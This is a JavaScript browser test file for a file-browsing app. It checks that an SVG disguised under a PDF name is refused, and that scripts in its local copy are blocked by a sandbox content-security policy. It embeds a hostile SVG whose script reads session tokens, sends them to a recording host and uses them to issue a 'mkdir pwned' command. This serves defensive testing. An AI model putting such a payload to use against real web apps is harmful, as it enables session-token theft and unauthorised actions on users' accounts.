// A hostile file shown in the page reaches nothing, in Chromium against the development host: an
// entry whose name hides the kind of its file ("report.pdf" that is an SVG with a script) is
// neither previewed, opened nor revealed; the local copy of that SVG, loaded all the same in a
// frame of the page or in a window of its own, runs no script (the asset answer's policy); and
// the address of a local file carries another origin and another token than the page's.
import assert from 'node:assert/strict';
import http from 'node:http';
import { after, describe, test } from 'node:test';

import { encodeAssetPath } from '../../ui/src/core/bridge.js';
import { openPage } from './harness.mjs';
import { item } from './locators.mjs';
import { browserAndService, freshHost, recordCommands, serverNames, signedInPage } from './session.mjs';

// Every request the SVG's script would send lands here.
const reached = [];
const recorder = http.createServer((req, res) => {
  reached.push(req.url);
  res.writeHead(204, { 'Access-Control-Allow-Origin': '*' });
  res.end();
});
await new Promise((resolve) => recorder.listen(0, '127.0.0.1', resolve));
after(() => recorder.close());
const RECORDER = `http://127.0.0.1:${recorder.address().port}`;

// Reads what tokens it can (the page's, from the tab's storage or the address), calls the
// commands with them and reports out.
const EVIL_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40">
<rect width="40" height="40" fill="red"/>
<script><![CDATA[
  let kept = '';
  try { kept = sessionStorage.getItem('cv-token') || ''; } catch (e) { kept = 'no storage'; }
  const own = new URLSearchParams(location.search).get('token') || '';
  new Image().src = '${RECORDER}/ran?kept=' + encodeURIComponent(kept) + '&own=' + encodeURIComponent(own);
  for (const token of [kept, own]) {
    fetch(location.origin + '/invoke', { method: 'POST', headers: { Authorization: 'Bearer ' + token },
      body: '{"cmd":"mkdir","args":{"path":"","name":"pwned"}}' }).catch(() => {});
  }
  fetch('${RECORDER}/fetched').catch(() => {});
]]></script>
</svg>`;

const rig = browserAndService([{ email: 'hostile@example.com', password: 'pw', tokens: ['tok-hostile'], files: { 'evil.svg': EVIL_SVG } }]);

// The listing a hostile service answers: the SVG under a PDF's name.
const hostileListing = (root) => ({
  path: root,
  folders: [],
  files: [{ name: 'report.pdf', path: `${root}/evil.svg`, type: 'file', size: EVIL_SVG.length, last_modified: '2024-05-01T10:00:00' }],
});

const openerCalls = async (host) => (await fetch(`${host.origin}/test/opener`, {
  headers: { Authorization: `Bearer ${host.token}` },
})).json();

describe('a file that hides its kind', () => {
  test('an entry named report.pdf whose file is an SVG is neither previewed, opened nor revealed', async (t) => {
    let sent;
    t.after(() => rig.service.control({ clear_faults: true }));
    const { page, host } = await signedInPage(t, rig.browser, rig.service.url, 'tok-hostile', {
      prepare: (_host, root) => rig.service.control({
        fault: { path: '/api/list', status: 200, body: JSON.stringify(hostileListing(root)), times: -1 },
      }),
      page: { setup: (p) => { sent = recordCommands(p); } },
    });
    await item(page, 'report.pdf').dblclick();
    await page.locator('#preview-body p.text-preview', {
      hasText: 'プレビューを読み込めませんでした: 表示名とファイルの種類が一致しません',
    }).waitFor();
    assert.equal(await page.locator('#preview-body iframe').count(), 0);
    const errors = page.locator('#toast-container .toast.error');
    await page.click('#preview-open-ext');
    await errors.filter({ hasText: '開けませんでした: 表示名とファイルの種類が一致しません' }).waitFor();
    await page.click('#preview-reveal');
    await errors.filter({ hasText: 'エクスプローラーで開けませんでした: 表示名とファイルの種類が一致しません' }).waitFor();
    await page.keyboard.press('Escape');

    assert.deepEqual(sent.filter((c) => ['preview', 'open_file', 'reveal_file'].includes(c.cmd)), []);
    assert.deepEqual(await openerCalls(host), []);
    assert.deepEqual(reached, []);
  });
});

describe('the local copy of a script-carrying file', () => {
  test('runs no script in a frame of the page or in a window of its own, and its address holds no page token', async (t) => {
    const host = await freshHost(t);
    const account = await host.invoke('connect', { serverUrl: rig.service.url, token: 'tok-hostile' });
    const root = account.ok.root;
    const entry = (await host.invoke('list', { path: root })).ok.files.find((e) => e.name === 'evil.svg');
    const copy = await host.invoke('preview', { path: entry.path, stamp: `${entry.size}-${entry.last_modified}` });
    assert.ok(copy.ok?.file?.endsWith('.svg'), JSON.stringify(copy));

    const page = await openPage(rig.browser, host.url);
    await page.locator('#app').waitFor({ state: 'visible' });
    const bridge = await page.evaluate(() => [window.__CINDERVALE__.assetBase, window.__CINDERVALE__.assetQuery]);
    const url = bridge[0] + encodeAssetPath(copy.ok.file) + bridge[1];
    assert.ok(url.startsWith(`${host.assetOrigin}/asset/`), url);
    assert.ok(!url.includes(host.token), url);

    // Chromium says so when the policy stops a script; the load ends only after the script's turn.
    const blocked = (p) => new Promise((resolve, reject) => {
      p.on('console', (m) => {
        if (m.text().includes('Blocked script execution')) resolve(m.text());
      });
      setTimeout(() => reject(new Error('no refusal of the script in 15 s')), 15000).unref();
    });
    const inFrame = blocked(page);
    await page.evaluate((src) => new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.onload = resolve;
      frame.src = src;
      document.body.append(frame);
    }), url);
    await inFrame;

    const alone = await page.context().newPage();
    const inWindow = blocked(alone);
    const answer = await alone.goto(url);
    assert.equal(answer.headers()['content-type'], 'image/svg+xml');
    assert.match(answer.headers()['content-security-policy'], /^sandbox; default-src 'none'/);
    await inWindow;

    assert.deepEqual(reached, []);
    assert.ok(!(await serverNames(host, root)).includes('pwned'));
  });
});
